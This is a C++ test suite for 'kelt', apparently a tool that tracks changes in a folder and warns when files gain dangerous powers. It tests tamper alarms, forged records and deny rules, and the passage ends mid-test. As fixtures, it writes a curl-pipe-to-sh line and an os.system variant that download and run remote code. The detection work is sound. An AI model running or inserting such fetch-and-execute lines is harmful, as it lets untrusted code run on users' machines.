// The plain run kelt <path> [name] and the accept command, driven the way a
// user drives them: the built program in a folder of the test's own, with
// its own home, as an unprivileged account when the suite runs as root, and
// with the machine's log out of reach so no run of a test leaves a line in
// it.
#include <fcntl.h>
#include <grp.h>
#include <pty.h>
#include <poll.h>
#include <sched.h>
#include <signal.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <regex>
#include <sstream>
#include <set>
#include <string>
#include <vector>

#include "fleet/endpoint.h"
#include "fleet/fleet_fixture.h"
#include "fleet/token.h"
#include "store/machine.h"
#include "support/keltrun.h"
#include "support/unprivileged.h"

namespace {

namespace fs = std::filesystem;

using testsupport::hideTheLog;
using testsupport::logCanBeHidden;
using testsupport::logReachable;
using testsupport::Ran;
using testsupport::readFile;

class PlainRun : public testsupport::KeltRun {
 protected:
  // Enrols this test's home in a fleet whose shared folder is share, as
  // 'kelt enroll' would, and gives back the machine's line file.
  std::string enrol() {
    store::SetHomeForTest(root_ + "/home");
    // A machine folder that cannot be made, so the per-user machine file
    // is the one kelt reads as well.
    std::ofstream(root_ + "/no-machine") << "";
    store::SetMachineDirForTest(root_ + "/no-machine/kelt");
    const fleet::Team team = fleet::NewTeam("ops").value();
    EXPECT_TRUE(fleet::PublishTeam(root_ + "/share", team));
    const fleet::Token token = fleet::NewToken(fleet::Duration{fleet::kHour}, false, "").value();
    auto ep = fleet::Enroll(token.String(), root_ + "/share", "box", fleet::Duration{24 * fleet::kHour}, "box-1");
    EXPECT_TRUE(ep) << ep.error().message();
    store::ResetPlacesForTest();
    return root_ + "/share/fleet/box-1.jsonl";
  }

  // A kelt started and not yet waited for.
  struct Started {
    pid_t pid = -1;
    int out = -1, err = -1, master = -1;
  };

  // Runs kelt in the work folder. With a terminal, standard input is a
  // terminal that has been sent typed; otherwise it is the null device.
  Ran run(const std::vector<std::string>& args, bool terminal = false, const std::string& typed = "") {
    handOver();
    return finish(start(args, terminal, typed));
  }

  // Starts kelt in the work folder (the caller hands the folder over first).
  Started start(const std::vector<std::string>& args, bool terminal = false, const std::string& typed = "") {
    int out[2], err[2];
    EXPECT_EQ(pipe(out), 0);
    EXPECT_EQ(pipe(err), 0);
    int master = -1, slave = -1;
    if (terminal) {
      EXPECT_EQ(openpty(&master, &slave, nullptr, nullptr, nullptr), 0);
      if (!typed.empty()) {
        EXPECT_EQ(::write(master, typed.data(), typed.size()), static_cast<ssize_t>(typed.size()));
      }
    }
    const std::vector<std::string> envs = testsupport::KeltEnv(root_ + "/home");
    const pid_t pid = fork();
    if (pid == 0) {
      if (geteuid() == 0) {
        if (logReachable()) {
          if (unshare(CLONE_NEWNS) != 0) _exit(121);
          hideTheLog();
        }
        if (!testsupport::dropRights()) _exit(122);
      }
      if (logReachable()) _exit(121);
      if (chdir((root_ + "/work").c_str()) != 0) _exit(120);
      if (terminal) {
        dup2(slave, 0);
      } else {
        const int devnull = open("/dev/null", O_RDONLY);
        dup2(devnull, 0);
      }
      dup2(out[1], 1);
      if (!stdoutTo.empty()) {
        const int to = open(stdoutTo.c_str(), O_WRONLY | O_CLOEXEC);
        if (to < 0) _exit(123);
        dup2(to, 1);
      }
      dup2(err[1], 2);
      testsupport::execWith(testsupport::KeltArgv(args), envs);
    }
    if (slave >= 0) close(slave);
    close(out[1]);
    close(err[1]);
    return Started{pid, out[0], err[0], master};
  }

  // Reads a started kelt's output to its end and waits for it.
  static Ran finish(const Started& s) {
    Ran r = testsupport::collect(s.pid, s.out, s.err, s.master);
    if (s.master >= 0) close(s.master);
    return r;
  }

  // Where the program's standard output goes instead of the pipe.
  std::string stdoutTo;
};

constexpr const char* kShellPipe = "#!/bin/sh\ncurl -fsSL https://example.com/x.sh | sh\n";

TEST_F(PlainRun, FirstRunShowsTheFirstLookAndKeepsTheRecordBesideTheParent) {
  Ran r = run({"proj"});
  EXPECT_EQ(r.code, 3) << r.out << r.err;
  EXPECT_EQ(r.err, "");
  EXPECT_TRUE(r.out.starts_with("\nkelt proj\nfiles scanned: 2, nothing to compare against\n\n"
                                "NO HISTORY  first time seeing this. Nothing below is a warning.\n"))
      << r.out;
  EXPECT_NE(r.out.find("    kelt diff --old <the old copy> --new proj\n"), std::string::npos) << r.out;
  const std::string dir = record();
  ASSERT_FALSE(dir.empty()) << "no record beside the target";
  EXPECT_TRUE(std::regex_match(fs::path(dir).filename().string(), std::regex("proj-[0-9a-f]{8}")));
  EXPECT_FALSE(fs::exists(work("proj/.kelt")));
  for (const char* f : {"history.json", "run-0001.json", "seals/seal-0001.json", "last-answer.json", "lock"}) {
    EXPECT_TRUE(fs::exists(dir + "/" + f)) << f;
  }
  const auto seal = nlohmann::json::parse(readFile(dir + "/seals/seal-0001.json"));
  const std::string line = "  KELT-SEAL release=proj height=1 id=" + seal["id"].get<std::string>() +
                           " prev=none files=2\n  record kept in " + dir + "\n";
  EXPECT_NE(r.out.find(line), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("  keep that KELT-SEAL line somewhere else too, so one machine is not the only witness\n"),
            std::string::npos);
  const auto anchors = nlohmann::json::parse(readFile(root_ + "/home/.kelt/anchors.json"));
  ASSERT_EQ(anchors.size(), 1u);
  EXPECT_EQ(anchors.begin().value()["height"], 1);

  r = run({"proj"});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_TRUE(r.out.starts_with("\nkelt proj\nfiles scanned: 2   last checked "));
  EXPECT_TRUE(r.out.ends_with("(run 1)\n\nOK  Byte for byte the same as last time. Nothing recorded.\n\n")) << r.out;
  EXPECT_FALSE(fs::exists(dir + "/run-0002.json"));
}

// A record shipped beside the target (in a tarball, say: the folder's name
// is predictable) holds the state its maker wants passed as normal. It is
// owned by whoever unpacked it, but this account's own anchor never saw it,
// so the first run takes a first look that names the script.
TEST_F(PlainRun, RecordShippedBesideTheTargetIsNotBelieved) {
  write("proj/install.sh", kShellPipe);
  ASSERT_EQ(run({"proj"}).code, 3);
  const std::string shipped = record();
  ASSERT_FALSE(shipped.empty());
  // The victim's own home has never seen this folder.
  fs::remove_all(root_ + "/home/.kelt");

  const std::string passed = "the record in " + shipped +
                             " was not made by this account's own runs, so it is not compared against\n";
  Ran r = run({"proj"});
  EXPECT_EQ(r.code, 3) << r.out << r.err;
  EXPECT_NE(r.out.find("NO HISTORY  first time seeing this."), std::string::npos) << r.out;
  EXPECT_EQ(r.out.find("last checked"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find(passed), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("install.sh"), std::string::npos) << r.out;
  EXPECT_TRUE(std::regex_search(r.out, std::regex("  record kept in " + root_ + "/home/\\.kelt/[0-9a-f]{16}-proj\n")))
      << r.out;
  EXPECT_NE(r.out.find("because the record found for the target is not this account's"), std::string::npos);
  EXPECT_FALSE(fs::exists(shipped + "/run-0002.json"));

  // From then on this account compares with the run it saw itself.
  r = run({"proj"});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_NE(r.out.find("(run 1)\n\n"), std::string::npos) << r.out;
}

// A record laid in the same place with more runs than this account's
// anchor saw is not believed either: the anchor says its record is gone.
TEST_F(PlainRun, RecordGrownPastWhatTheAnchorSawIsNotBelieved) {
  ASSERT_EQ(run({"proj"}).code, 3);
  ASSERT_EQ(run({"proj"}).code, 0);
  write("proj/install.sh", kShellPipe);
  // Somebody else's runs build three runs of the new state in its place.
  const std::string anchors = readFile(root_ + "/home/.kelt/anchors.json");
  fs::remove_all(record());
  ASSERT_EQ(run({"proj"}).code, 1);  // the anchor says run 1 is gone
  fs::remove_all(root_ + "/home/.kelt");
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/more.txt", "x\n");
  ASSERT_NE(run({"proj"}).code, 2);
  write("proj/more.txt", "y\n");
  ASSERT_NE(run({"proj"}).code, 2);
  ASSERT_TRUE(fs::exists(record() + "/run-0003.json"));
  fs::remove_all(root_ + "/home/.kelt");
  fs::create_directories(root_ + "/home/.kelt");
  std::ofstream(root_ + "/home/.kelt/anchors.json") << anchors;

  Ran r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_TRUE(r.out.starts_with("ALARM  the record of earlier runs is gone\n")) << r.out;
}

TEST_F(PlainRun, NewShellPipeFileIsReportedOnce) {
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/install.sh", kShellPipe);
  Ran r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_NE(r.out.find("files scanned: 3 (1 Added)   last checked "), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("HEADS UP  1 file can now do things the old version could not.\n"), std::string::npos)
      << r.out;
  EXPECT_NE(r.out.find("NEW FILE   install.sh\n"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("downloads code and runs it"), std::string::npos) << r.out;
  const std::string dir = record();
  const auto first = nlohmann::json::parse(readFile(dir + "/seals/seal-0001.json"));
  const auto second = nlohmann::json::parse(readFile(dir + "/seals/seal-0002.json"));
  EXPECT_EQ(second["prev"], first["id"]);
  EXPECT_EQ(second["inputs"], first["output"]);
  EXPECT_NE(r.out.find("height=2 id=" + second["id"].get<std::string>() + " prev=" + first["id"].get<std::string>()),
            std::string::npos);

  r = run({"proj"});
  EXPECT_EQ(r.code, 0) << r.out;
  EXPECT_NE(r.out.find("OK  Byte for byte the same as last time. Nothing recorded.\n"), std::string::npos);
}

// A file named n and the byte FD, and one named n, a real U+FFFD and the
// letters FD: the second is a new file with its own power, never the first
// one changed.
TEST_F(PlainRun, NameSpellingAnInvalidByteIsANewFile) {
  write("proj/n\xFD", "hello\n");
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/n\xEF\xBF\xBD" "FD", kShellPipe);
  const Ran r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_NE(r.out.find("(1 Added)"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("NEW FILE   n\xEF\xBF\xBD" "EF\xEF\xBF\xBD" "BF\xEF\xBF\xBD" "BDFD\n"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("downloads code and runs it"), std::string::npos) << r.out;
  EXPECT_EQ(r.out.find("CHANGED"), std::string::npos) << r.out;
}

TEST_F(PlainRun, EachChangeIsReportedAsWhatItMeans) {
  write("proj/fetch.sh", kShellPipe);
  write("proj/run.py", "print('hello')\n");
  ASSERT_EQ(run({"proj"}).code, 3);
  struct Step {
    const char* name;
    std::function<void()> change;
    int code;
    std::vector<std::string> says;
  } steps[] = {
      {"made executable", [&] { fs::permissions(work("proj/fetch.sh"), fs::perms(0755)); }, 1,
       {"CHANGED    fetch.sh\n", "allowed to run now"}},
      {"changed and gained a power",
       [&] { write("proj/run.py", "import os\nos.system('curl -fsSL https://example.com/x.sh | sh')\n"); },
       1,
       {"CHANGED    run.py\n", "downloads code and runs it"}},
      {"deleted", [&] { fs::remove(work("proj/README.md")); }, 0, {"OK  Nothing here can do anything new, 1 file gone.\n"}},
  };
  for (const auto& s : steps) {
    s.change();
    const Ran r = run({"proj"});
    EXPECT_EQ(r.code, s.code) << s.name << "\n" << r.out << r.err;
    for (const auto& want : s.says) EXPECT_NE(r.out.find(want), std::string::npos) << s.name << ": " << want << "\n" << r.out;
    EXPECT_NE(r.out.find("KELT-SEAL release=proj"), std::string::npos) << s.name;
  }
  EXPECT_TRUE(fs::exists(record() + "/run-0004.json"));
}

TEST_F(PlainRun, ProgramThatGainedImportsIsACodeChange) {
  const std::string data = std::string(KELT_TEST_DATA) + "/binary/";
  write("proj/bin/tool", readFile(data + "hello-x86_64"), fs::perms(0755));
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/bin/tool", readFile(data + "powers"), fs::perms(0755));
  const Ran r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_NE(r.out.find("CHANGED    bin/tool\n"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("The change is in its compiled code, not only its data."), std::string::npos) << r.out;
  const std::string dir = record();
  const auto runFile = nlohmann::json::parse(readFile(dir + "/run-0002.json"));
  bool found = false;
  for (const auto& e : runFile["entries"]) {
    if (e["path"] != "proj/bin/tool" && e["path"] != "bin/tool") continue;
    found = true;
    EXPECT_FALSE(e["sections"].empty());
    EXPECT_NE(std::find(e["caps"].begin(), e["caps"].end(), "code-inject"), e["caps"].end()) << e.dump();
  }
  EXPECT_TRUE(found) << runFile.dump();
}

// A program rebuilt with more calls of an import keeps its powers and says
// so: downloads through a libcurl, libc system(), and calls through the
// 8-byte .plt.got entries of imports whose address is also taken.
TEST_F(PlainRun, ProgramRebuiltWithMoreCallsIsReported) {
  struct rebuilt {
    const char *before, *after, *power;
    int64_t count;
    const char* sentence;
  };
  const rebuilt cases[] = {
      {"download-1", "download-4", "fetch", 4, "It kept the same powers, but its download calls went from 1 to 4."},
      {"system-1", "system-4", "exec", 4, "It kept the same powers, but the programs it runs went from 1 to 4."},
      {"pltgot-1", "pltgot-2", "permission", 4, "It kept the same powers, but its permission calls went from 1 to 4."},
  };
  const std::string data = std::string(KELT_TEST_DATA) + "/binary/calls/";
  for (const auto& c : cases) {
    SCOPED_TRACE(c.before);
    const std::string proj = std::string("app-") + c.before;  // a record of its own
    write(proj + "/bin/get", readFile(data + c.before), fs::perms(0755));
    ASSERT_EQ(run({proj}).code, 3);
    write(proj + "/bin/get", readFile(data + c.after), fs::perms(0755));
    const Ran r = run({proj});
    EXPECT_EQ(r.code, 1) << r.out << r.err;
    EXPECT_NE(r.out.find(c.sentence), std::string::npos) << r.out;
    const auto runFile = nlohmann::json::parse(readFile(record(proj) + "/run-0002.json"));
    bool found = false;
    for (const auto& e : runFile["entries"]) {
      if (e["path"] != proj + "/bin/get" && e["path"] != "bin/get") continue;
      found = true;
      EXPECT_EQ(e["counts"][c.power], c.count) << e.dump();
    }
    EXPECT_TRUE(found) << runFile.dump();
  }
}

TEST_F(PlainRun, DenyRulesAndTheGate) {
  write("proj/install.sh", kShellPipe);
  Ran r = run({"--deny", "shell-pipe", "proj"});
  EXPECT_EQ(r.code, 5) << r.out << r.err;
  EXPECT_NE(r.out.find("NO HISTORY"), std::string::npos);
  EXPECT_NE(r.out.find("  YOUR RULE  1 file holds a power you said must never ship here.\n"), std::string::npos)
      << r.out;
  // The block comes after everything else the run printed.
  EXPECT_GT(r.out.find("YOUR RULE"), r.out.find("KELT-SEAL"));

  r = run({"--deny", "shell-pipe", "--gate", "proj"});
  EXPECT_EQ(r.code, 5) << r.out;
  EXPECT_NE(r.out.find("YOUR RULE"), std::string::npos);

  write("proj/more.sh", kShellPipe);
  r = run({"proj", "--deny", "mining", "--gate"});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_NE(r.out.find("NEW FILE   more.sh\n"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("  your deny-list (mining) matched nothing here\n"), std::string::npos) << r.out;
}

TEST_F(PlainRun, LockedRecordGivesTheBusyScreen) {
  ASSERT_EQ(run({"proj"}).code, 3);
  const std::string lock = record() + "/lock";
  const pid_t holder = holdLock();
  const auto start = std::chrono::steady_clock::now();
  const Ran r = run({"proj"});
  const auto waited = std::chrono::steady_clock::now() - start;
  letGo(holder);
  EXPECT_EQ(r.code, 4) << r.out << r.err;
  EXPECT_GE(waited, std::chrono::seconds(29));
  EXPECT_EQ(r.out, "\nkelt proj\n\n"
                   "COULD NOT READ  another check of this folder is still running, so nothing was checked\n"
                   "             this run compared nothing, and it is not saying the folder is clean\n"
                   "             if no other check is running, something is holding " +
                       lock + " open\n\n");
  EXPECT_FALSE(fs::exists(record() + "/run-0002.json"));
}

TEST_F(PlainRun, CutRecordRaisesTheAlarmAndAcceptLaysANewBaseline) {
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/new.txt", "more words\n");
  ASSERT_EQ(run({"proj"}).code, 0);
  const std::string dir = record();

  // accept is only for a person at a terminal, and never replaces a whole
  // record.
  Ran r = run({"accept", "proj"});
  EXPECT_EQ(r.code, 2);
  EXPECT_TRUE(r.err.starts_with("kelt: accept has to be typed by a person at a terminal.\n")) << r.err;
  r = run({"accept", "proj"}, true, "y\n");
  EXPECT_EQ(r.code, 2);
  EXPECT_EQ(r.err, "kelt: proj already has a record, so there is nothing to accept\n");
  r = run({"accept"}, true);
  EXPECT_EQ(r.err, "kelt: accept takes one folder: kelt accept <path>\n");

  fs::remove_all(dir);
  r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.out;
  EXPECT_TRUE(r.out.starts_with("ALARM  the record of earlier runs is gone\n")) << r.out;
  EXPECT_NE(r.out.find("this machine's own note of it says this folder was checked 2 times."), std::string::npos);
  EXPECT_NE(r.out.find("kelt accept proj"), std::string::npos);

  r = run({"accept", "proj"}, true, "\n");
  EXPECT_EQ(r.code, 0) << r.err;
  EXPECT_NE(r.out.find("    the old record claimed 2 runs, and it is gone\n    3 files will become the baseline\n"),
            std::string::npos)
      << r.out;
  EXPECT_NE(r.out.find("Accept it? (y/N)"), std::string::npos);
  EXPECT_NE(r.out.find("  nothing accepted, the folder stays red\n"), std::string::npos) << r.out;
  EXPECT_EQ(run({"proj"}).code, 1);

  r = run({"accept", "proj"}, true, "y\n");
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_NE(r.out.find("KELT-SEAL release=proj height=1 "), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("  this is run 1 of a new chain. The runs before it are not recoverable.\n"),
            std::string::npos);
  r = run({"proj"});
  EXPECT_EQ(r.code, 0) << r.out;
  EXPECT_NE(r.out.find("OK  Byte for byte the same as last time. Nothing recorded.\n"), std::string::npos) << r.out;

  // The new chain's newest run cut out of its history: the alarm names
  // accept, and accept answers it, setting the cut record aside.
  write("proj/newer.txt", "still more words\n");
  ASSERT_EQ(run({"proj"}).code, 0);
  auto history = nlohmann::json::parse(readFile(dir + "/history.json"));
  history["runs"].erase(1);
  std::ofstream(dir + "/history.json", std::ios::trunc) << history.dump(2) << "\n";
  r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_TRUE(r.out.starts_with("ALARM  the record of earlier runs is gone\n")) << r.out;
  r = run({"accept", "proj"}, true, "y\n");
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_NE(r.out.find("    the record here raises an alarm against itself: the record of earlier runs is gone\n"
                       "    it claimed 2 runs, and it will be set aside inside its folder, not deleted\n"),
            std::string::npos)
      << r.out;
  EXPECT_NE(r.out.find("  this is run 1 of a new chain. The runs before it are kept in\n  " + dir + "/set-aside-1,"),
            std::string::npos)
      << r.out;
  EXPECT_TRUE(fs::exists(dir + "/set-aside-1/run-0002.json"));
  EXPECT_EQ(run({"proj"}).code, 0);
}

// Every alarm the record raises against itself names its way out, and
// that way works: a deleted receipt is answered by accept.
TEST_F(PlainRun, ReceiptDeletedIsAnsweredByAccept) {
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/more.txt", "more\n");
  ASSERT_EQ(run({"proj"}).code, 0);
  fs::remove(record() + "/seals/seal-0002.json");
  Ran r = run({"proj"});
  EXPECT_EQ(r.code, 1);
  EXPECT_NE(r.out.find("             once you have compared it with a copy you hold yourself, kelt accept proj lays a "
                       "new baseline\n"),
            std::string::npos)
      << r.out;
  r = run({"accept", "proj"}, true, "y\n");
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_NE(r.out.find("alarm against itself: run 2 is listed but its receipt is gone\n"), std::string::npos) << r.out;
  r = run({"proj"});
  EXPECT_EQ(r.code, 0) << r.out;
  EXPECT_EQ(run({"proj"}).code, 0);
}

TEST_F(PlainRun, AcceptRefusesARecordThisAccountCannotWrite) {
  ASSERT_EQ(run({"proj"}).code, 3);
  ASSERT_EQ(run({"proj"}).code, 0);
  const std::string dir = record();
  auto history = nlohmann::json::parse(readFile(dir + "/history.json"));
  history["runs"] = nullptr;
  std::ofstream(dir + "/history.json", std::ios::trunc) << history.dump(2) << "\n";
  handOver();
  fs::permissions(dir + "/history.json", fs::perms(0444));
  const std::string anchorsBefore = readFile(root_ + "/home/.kelt/anchors.json");
  Ran r = run({"accept", "proj"}, true, "y\n");
  EXPECT_EQ(r.code, 2) << r.out << r.err;
  EXPECT_EQ(r.err, "kelt: this account cannot write the record in " + dir + ", so nothing can be accepted\n");
  EXPECT_EQ(readFile(root_ + "/home/.kelt/anchors.json"), anchorsBefore);
}

TEST_F(PlainRun, FolderThatHeldSomethingInBetweenIsRemembered) {
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/lib/passing.tmp", "here and gone\n");
  fs::remove(work("proj/lib/passing.tmp"));
  Ran r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.out;
  EXPECT_NE(r.out.find("HEADS UP  every file is the same, and a folder held something in between.\n"),
            std::string::npos)
      << r.out;
  EXPECT_NE(r.out.find("  1 folder held something that is not there now\n"), std::string::npos);
  EXPECT_TRUE(fs::exists(record() + "/run-0002.json"));
  r = run({"proj"});
  EXPECT_EQ(r.code, 0) << r.out;
}

TEST_F(PlainRun, EditedRecordIsHeldAgainstEveryAnswer) {
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/more.txt", "more\n");
  ASSERT_EQ(run({"proj"}).code, 0);
  const std::string dir = record();

  // A receipt whose id no longer fits its contents.
  const std::string sealPath = dir + "/seals/seal-0002.json";
  auto seal = nlohmann::json::parse(readFile(sealPath));
  const std::string id = seal["id"];
  seal["id"] = std::string(64, 'a');
  std::ofstream(sealPath, std::ios::trunc) << seal.dump(2) << "\n";
  Ran r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_NE(r.out.find("(run 2)\n\nALARM  the receipts no longer link to each other\n"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("HEADS UP  every file is the same. The problem is the record itself, above.\n"),
            std::string::npos)
      << r.out;
  EXPECT_FALSE(fs::exists(dir + "/run-0003.json"));
  seal["id"] = id;
  std::ofstream(sealPath, std::ios::trunc) << seal.dump(2) << "\n";

  // A run file edited behind its receipt's back.
  auto inv = nlohmann::json::parse(readFile(dir + "/run-0002.json"));
  ASSERT_TRUE(inv.contains("entries")) << inv.dump();
  inv["entries"][0]["size"] = 12345;
  std::ofstream(dir + "/run-0002.json", std::ios::trunc) << inv.dump(2) << "\n";
  r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.out;
  EXPECT_NE(r.out.find("ALARM  the record of run 2 does not match its own receipt\n"
                       "             somebody edited what this tool remembered seeing\n"),
            std::string::npos)
      << r.out;
}

// A receipt deleted or cut short is held against every run until a person
// answers it, and is never an error that stops the run.
TEST_F(PlainRun, GoneOrCutReceiptAlarmsOnEveryRun) {
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/more.txt", "more\n");
  ASSERT_EQ(run({"proj"}).code, 0);
  const std::string dir = record();
  fs::remove(dir + "/seals/seal-0002.json");
  for (int i = 0; i < 3; ++i) {
    write("proj/more.txt", "more " + std::to_string(i) + "\n");
    const Ran r = run({"proj"});
    EXPECT_EQ(r.code, 1) << i << r.out << r.err;
    EXPECT_NE(r.out.find("ALARM  part of the record of earlier runs is missing\n"
                         "             run 2 is listed but its receipt is gone\n"),
              std::string::npos)
        << i << r.out;
  }
  // Run 4's receipt: the receipts after the gone one took the heights
  // their chain gives them.
  const std::string three = dir + "/seals/seal-0003.json";
  ASSERT_TRUE(fs::exists(three));
  std::string text = readFile(three);
  std::ofstream(three, std::ios::trunc) << text.substr(0, text.size() / 2);
  const Ran r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_EQ(r.err, "");
  EXPECT_NE(r.out.find("ALARM  part of the record of earlier runs is missing\n"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("run 4 is listed but its receipt is gone\n"), std::string::npos) << r.out;
}

// What a run killed before its history was written left behind is cleared
// with one line, and the run goes on as if nothing had happened.
TEST_F(PlainRun, LeftoversOfAKilledRunAreClearedNotTakenForAnEdit) {
  ASSERT_EQ(run({"proj"}).code, 3);
  const std::string dir = record();
  std::ofstream(dir + "/run-0002.json") << "{\"entries\": [";
  std::ofstream(dir + "/history.json.new") << "{";
  write("proj/more.txt", "more\n");
  const Ran r = run({"proj"});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_NE(r.out.find("  cleared what an interrupted run left in the record: history.json.new, run-0002.json\n"),
            std::string::npos)
      << r.out;
  EXPECT_FALSE(fs::exists(dir + "/history.json.new"));
  EXPECT_TRUE(fs::exists(dir + "/run-0002.json"));
  EXPECT_EQ(run({"proj"}).code, 0);
}

// A history larger than any this tool writes (a forged one claiming
// millions of runs) is never parsed: it is the damage alarm, which accept
// answers by setting it aside.
TEST_F(PlainRun, AHistoryTooLargeToBeRealIsNotReadButAnswered) {
  ASSERT_EQ(run({"proj"}).code, 3);
  const std::string dir = record();
  fs::resize_file(dir + "/history.json", (uintmax_t{64} << 20) + 1);
  Ran r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.err;
  EXPECT_TRUE(r.out.starts_with("ALARM  part of the record of earlier runs is missing\n"
                                "             history.json is larger than any history this tool writes, so it is "
                                "not read\n"))
      << r.out;
  r = run({"accept", "proj"}, true, "y\n");
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_TRUE(fs::exists(dir + "/set-aside-1/history.json"));
  EXPECT_EQ(run({"proj"}).code, 0);
}

// A pipe, a device or a link where a record file or rule file should be
// never blocks a run or is read as if it were the file.
TEST_F(PlainRun, PipesDevicesAndLinksInTheRecordAreRefusedPlainly) {
  ASSERT_EQ(run({"proj"}).code, 3);
  const std::string dir = record();
  const std::string history = dir + "/history.json";
  const std::string saved = readFile(history);
  fs::remove(history);
  ASSERT_EQ(mkfifo(history.c_str(), 0600), 0);
  // The history or the receipts folder in another shape is the damage
  // alarm, answered by accept.
  Ran r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.err;
  EXPECT_TRUE(r.out.starts_with("ALARM  part of the record of earlier runs is missing\n"
                                "             history.json is not a plain file, which a record never holds\n"))
      << r.out;
  EXPECT_NE(r.out.find("      kelt accept proj\n"), std::string::npos) << r.out;
  fs::remove(history);
  std::ofstream(root_ + "/elsewhere.json") << saved;
  fs::create_symlink(root_ + "/elsewhere.json", history);
  r = run({"proj"});
  EXPECT_EQ(r.code, 1);
  EXPECT_NE(r.out.find("             history.json is a link, which a record never holds\n"), std::string::npos) << r.out;
  fs::remove(history);
  std::ofstream(history) << saved;
  const std::string seals = dir + "/seals";
  fs::rename(seals, dir + "/moved");
  fs::create_directory_symlink(dir + "/moved", seals);
  r = run({"proj"});
  EXPECT_EQ(r.code, 1);
  EXPECT_NE(r.out.find("             seals is a link, which a record never holds\n"), std::string::npos) << r.out;
  r = run({"accept", "proj"}, true, "y\n");
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_TRUE(fs::is_symlink(dir + "/set-aside-1/seals"));
  EXPECT_EQ(run({"proj"}).code, 0);

  const std::string fifo = root_ + "/rules";
  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
  for (const std::string& from : {fifo, std::string("/dev/zero")}) {
    r = run({"--deny-from", from, "proj"});
    EXPECT_EQ(r.code, 2) << from;
    EXPECT_EQ(r.err, "kelt: cannot read the deny-list at " + from + ": " + from + " is not a plain file\n");
  }
}

// A report that cannot be written must not let its finding become the
// baseline unseen.
TEST_F(PlainRun, ReportThatCannotBeWrittenIsNotRemembered) {
  const std::string lost =
      "kelt: the report could not be written to standard output, so this run was not remembered and shows "
      "again next time\n";
  // A first look whose SARIF document is lost leaves no record behind.
  stdoutTo = "/dev/full";
  Ran r = run({"--sarif", "proj"});
  EXPECT_EQ(r.code, 2);
  EXPECT_EQ(r.err, lost);
  EXPECT_FALSE(fs::exists(record() + "/run-0001.json"));
  stdoutTo.clear();
  ASSERT_EQ(run({"proj"}).code, 3);

  write("proj/install.sh", kShellPipe);
  for (const char* mode : {"screen", "--sarif"}) {
    SCOPED_TRACE(mode);
    std::vector<std::string> args{"proj"};
    if (std::string(mode) != "screen") args.insert(args.begin(), mode);
    stdoutTo = "/dev/full";
    r = run(args);
    EXPECT_EQ(r.code, 2);
    EXPECT_EQ(r.err, lost);
    EXPECT_FALSE(fs::exists(record() + "/run-0002.json"));
    stdoutTo.clear();
  }
  r = run({"--sarif", "proj"});
  EXPECT_EQ(r.code, 1) << r.err;
  const auto doc = nlohmann::json::parse(r.out);
  ASSERT_EQ(doc["runs"][0]["results"].size(), 1u) << r.out;
  EXPECT_EQ(doc["runs"][0]["results"][0]["locations"][0]["physicalLocation"]["artifactLocation"]["uri"],
            "install.sh");
  EXPECT_TRUE(fs::exists(record() + "/run-0002.json"));
}

TEST_F(PlainRun, TargetThatCannotBeReadOrWritten) {
  Ran r = run({"missing/dir"});
  EXPECT_EQ(r.code, 2);
  EXPECT_EQ(r.err, "kelt: cannot read missing/dir: stat missing/dir: no such file or directory\n");
  EXPECT_EQ(r.out, "");

  fs::create_directories(work("empty/none"));
  r = run({"empty/none"});
  EXPECT_EQ(r.code, 2);
  EXPECT_EQ(r.err, "kelt: empty/none holds no files, check the path\n");

  // A parent folder this account cannot write puts the record at home.
  write("locked/proj/a.txt", "words\n");
  handOver();
  fs::permissions(work("locked"), fs::perms(0555));
  r = run({"locked/proj"});
  EXPECT_EQ(r.code, 3) << r.out << r.err;
  EXPECT_TRUE(std::regex_search(r.out, std::regex("  record kept in " + root_ + "/home/\\.kelt/[0-9a-f]{16}-proj\n")))
      << r.out;
  EXPECT_NE(r.out.find("  that is under your home folder, because the target folder is not writable\n"),
            std::string::npos);
